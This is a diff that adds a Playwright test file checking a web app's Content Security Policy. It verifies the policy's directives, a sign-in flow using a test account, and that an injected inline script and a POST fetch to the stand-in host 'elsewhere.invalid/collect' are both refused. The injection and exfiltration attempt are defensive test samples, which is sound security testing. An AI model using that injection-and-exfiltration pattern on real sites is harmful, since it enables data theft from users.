@@ -1,0 +1,58 @@
+import { expect, test, type Page } from '@playwright/test';
+import { STUB_URL } from '../playwright.config';
+
+const MEMBER = { email: 'member@sosnovka.test', password: 'Sadovod1' };
+
+/** Every refusal of the page's policy, as the page itself reports it. */
+async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
+  await page.addInitScript(() => {
+    const seen: string[] = [];
+    (window as unknown as { __policyRefusals: string[] }).__policyRefusals = seen;
+    document.addEventListener('securitypolicyviolation', (e) =>
+      seen.push(`${e.effectiveDirective} ${e.blockedURI}`),
+    );
+  });
+  return () => page.evaluate(() => (window as unknown as { __policyRefusals: string[] }).__policyRefusals);
+}
+
+test.describe('content security policy', () => {
+  test('the built page carries it, and signing in and out runs without one refusal', async ({ page }) => {
+    const refusals = await watchPolicy(page);
+    await page.goto('/');
+    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+    const stub = new URL(STUB_URL);
+    expect(policy).toContain("default-src 'self'");
+    expect(policy).toContain(`connect-src ${stub.origin} ws://${stub.host}`);
+    expect(policy).toContain("object-src 'none'");
+    expect(policy).toContain("base-uri 'self'");
+
+    await page.getByRole('button', { name: 'Войти по email и паролю' }).click();
+    await page.getByRole('textbox', { name: 'Email' }).fill(MEMBER.email);
+    await page.getByLabel('Пароль').fill(MEMBER.password);
+    await page.getByRole('button', { name: 'Войти' }).click();
+    await expect(page).not.toHaveURL(/\/login/);
+    await page.reload();
+    await expect(page).toHaveURL(/\/login$/);
+    expect(await refusals()).toEqual([]);
+  });
+
+  test('an injected inline script does not run and no request leaves for another host', async ({ page }) => {
+    const refusals = await watchPolicy(page);
+    await page.goto('/');
+    await expect(page.getByRole('button', { name: 'Войти по email и паролю' })).toBeVisible();
+    const outcome = await page.evaluate(async () => {
+      const script = document.createElement('script');
+      script.textContent = 'window.__injected = true';
+      document.body.appendChild(script);
+      const leaked = await fetch('https://elsewhere.invalid/collect', { method: 'POST', body: 'x' }).then(
+        () => 'sent',
+        () => 'refused',
+      );
+      return { ran: (window as unknown as { __injected?: boolean }).__injected === true, leaked };
+    });
+    expect(outcome).toEqual({ ran: false, leaked: 'refused' });
+    const seen = await refusals();
+    expect(seen.some((r) => r.startsWith('script-src'))).toBe(true);
+    expect(seen.some((r) => r.startsWith('connect-src'))).toBe(true);
+  });
+});
